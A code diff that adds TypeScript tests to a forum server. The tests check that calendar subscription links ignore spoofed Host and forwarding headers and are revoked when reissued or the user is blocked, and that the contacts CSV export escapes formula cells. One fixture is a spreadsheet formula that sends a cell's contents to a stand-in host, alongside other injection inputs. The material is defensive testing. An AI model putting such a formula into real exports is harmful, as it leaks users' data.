@@ -164,3 +164,85 @@ for (const zone of ['Europe/Moscow', 'Europe/Berlin']) {
 function unescapeVcard(text: string): string {
   return text.replace(/\\n/gi, '\n').replace(/\\([,;\\])/g, '$1');
 }
+
+describe('the calendar subscription address', () => {
+  const hostile = { host: 'evil.example', 'x-forwarded-host': 'evil.example', 'x-forwarded-proto': 'gopher' };
+
+  const cases: { name: string; env: Record<string, string>; expected: (port: number) => string }[] = [
+    { name: 'without PUBLIC_URL: the configured host and the port listened on', env: {}, expected: (port) => `http://127.0.0.1:${port}/api/calendar/` },
+    { name: 'with PUBLIC_URL', env: { PUBLIC_URL: 'https://forum.example.org/' }, expected: () => 'https://forum.example.org/api/calendar/' },
+    { name: 'with PUBLIC_URL under a path, behind a trusted proxy', env: { PUBLIC_URL: 'https://example.org/forum', TRUST_PROXY: '1' }, expected: () => 'https://example.org/forum/api/calendar/' },
+  ];
+  for (const c of cases) {
+    it(`is built ${c.name}, whatever Host the request names`, async () => {
+      const server = await startServer({ env: c.env });
+      try {
+        await server.app.listen({ port: 0, host: '127.0.0.1' });
+        const port = (server.app.server.address() as { port: number }).port;
+        const token = await server.tokenFor('u1003');
+        const res = await fetch(`http://127.0.0.1:${port}/api/calendar_link`, {
+          method: 'POST',
+          headers: { ...hostile, 'content-type': 'application/json', authorization: `Bearer ${token}` },
+          body: '{}',
+        });
+        const { url } = (await res.json()) as { url: string };
+        assert.ok(url.startsWith(c.expected(port)), url);
+        assert.doesNotMatch(url, /evil|gopher/);
+      } finally {
+        await server.close();
+      }
+    });
+  }
+
+  it('outlives sign-out; a new link and blocking the user end it', async () => {
+    const server = await startServer();
+    try {
+      const poll = async (url: string) => (await get(server, new URL(url).pathname)).status;
+      const token = await server.tokenFor('u1003');
+      const first = (await server.post('calendar_link', {}, { token })).body.url as string;
+      assert.equal((await server.post('sign_out', {}, { token })).status, 200);
+      assert.equal(await poll(first), 200, 'a calendar program has no session to lose');
+      const again = await server.tokenFor('u1003');
+      const second = (await server.post('calendar_link', {}, { token: again })).body.url as string;
+      assert.deepEqual([await poll(first), await poll(second)], [404, 200]);
+      await server.db.updateTable('users').set({ status: 'blocked' }).where('id', '=', 'u1003').execute();
+      assert.equal(await poll(second), 404);
+    } finally {
+      await server.close();
+    }
+  });
+});
+
+describe('the contacts CSV', () => {
+  // Cells that a spreadsheet would run, and neighbours that it would not.
+  const NAMES: [stored: string, shown: string][] = [
+    ['=HYPERLINK("http://x.example/?leak="&A1,"click")', `'=HYPERLINK("http://x.example/?leak="&A1,"click")`],
+    ['+79001234567', `'+79001234567`],
+    ['-2+3', `'-2+3`],
+    ['@SUM(A1:A9)', `'@SUM(A1:A9)`],
+    ['\t=1+1', `'\t=1+1`],
+    ['\r=1+1', `'\r=1+1`],
+    ['Анна-Мария', 'Анна-Мария'],
+    ["О'Нил", "О'Нил"],
+  ];
+
+  it('neutralises every cell that a spreadsheet would take for a formula', async () => {
+    const server = await startServer();
+    try {
+      await addUser(server, ME, 'Ирина', 'Петрова');
+      const now = nowIso();
+      for (const [i, [name]] of NAMES.entries()) {
+        const id = `u95${String(i).padStart(2, '0')}`;
+        await addUser(server, id, name, `Фамилия${i}`, name, name);
+        await server.db.insertInto('user_bookmarks').values({ user_id: ME, target_user_id: id, created_at: now }).execute();
+      }
+      const csv = await get(server, '/api/contacts.csv', await server.tokenFor(ME));
+      const rows = Papa.parse<string[]>(csv.text.slice(1), { skipEmptyLines: true }).data.slice(1);
+      for (const [i, [, shown]] of NAMES.entries()) {
+        assert.deepEqual(rows.find((row) => row[0] === `Фамилия${i}`), [`Фамилия${i}`, shown, shown, shown]);
+      }
+    } finally {
+      await server.close();
+    }
+  });
+});
